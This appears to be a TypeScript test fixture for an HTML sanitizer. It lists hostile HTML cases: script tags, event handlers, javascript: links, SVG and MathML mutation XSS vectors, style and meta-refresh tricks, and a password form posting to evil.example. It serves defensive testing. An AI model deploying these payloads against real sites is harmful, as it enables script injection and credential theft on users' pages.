/**
 * Hostile HTML as a backend page or policy might carry it. Each case names the text that
 * must still show; nothing in it may run, style the page, take input or fetch from elsewhere.
 * `window.__ran` is what a script that got through would call.
 */
export const HTML_CORPUS: { name: string; html: string; text: string }[] = [
  { name: 'script tag', html: '<p>Plain one</p><script>window.__ran("script")</script>', text: 'Plain one' },
  { name: 'event handler', html: '<p>Plain two</p><img alt="" src="/nope.png" onerror="window.__ran(\'onerror\')"><div onmouseover="window.__ran(\'hover\')">over</div>', text: 'Plain two' },
  { name: 'javascript: link', html: '<a href="javascript:window.__ran(\'link\')">Plain three</a>', text: 'Plain three' },
  { name: 'SVG with script and handlers', html: '<svg><script>window.__ran("svg")</script><animate onbegin="window.__ran(\'animate\')" attributeName="x" dur="1s"/><a xlink:href="javascript:window.__ran(\'svglink\')"><text>t</text></a></svg><p>Plain four</p>', text: 'Plain four' },
  { name: 'MathML mutation', html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran(\'math\')"></style></mglyph></table></mtext></math><p>Plain five</p>', text: 'Plain five' },
  { name: 'style tag hiding the app', html: '<style>body{visibility:hidden} @import url("https://evil.example/x.css");</style><p>Plain six</p>', text: 'Plain six' },
  { name: 'style attribute overlay', html: '<p style="position:fixed;inset:0;z-index:9999;background:url(https://evil.example/bg.png)">Plain seven</p>', text: 'Plain seven' },
  { name: 'form with a password field', html: '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>Go</button></form><p>Plain eight</p>', text: 'Plain eight' },
  { name: 'remote image', html: '<p>Plain nine</p><img alt="" src="https://evil.example/track.png"><img srcset="https://evil.example/a.png 2x" src="/pictures/pet/Dog.svg" alt="">', text: 'Plain nine' },
  { name: 'iframe, object and base', html: '<base href="https://evil.example/"><iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><p>Plain ten</p>', text: 'Plain ten' },
  { name: 'meta refresh and link', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><link rel="stylesheet" href="https://evil.example/s.css"><p>Plain eleven</p>', text: 'Plain eleven' },
];
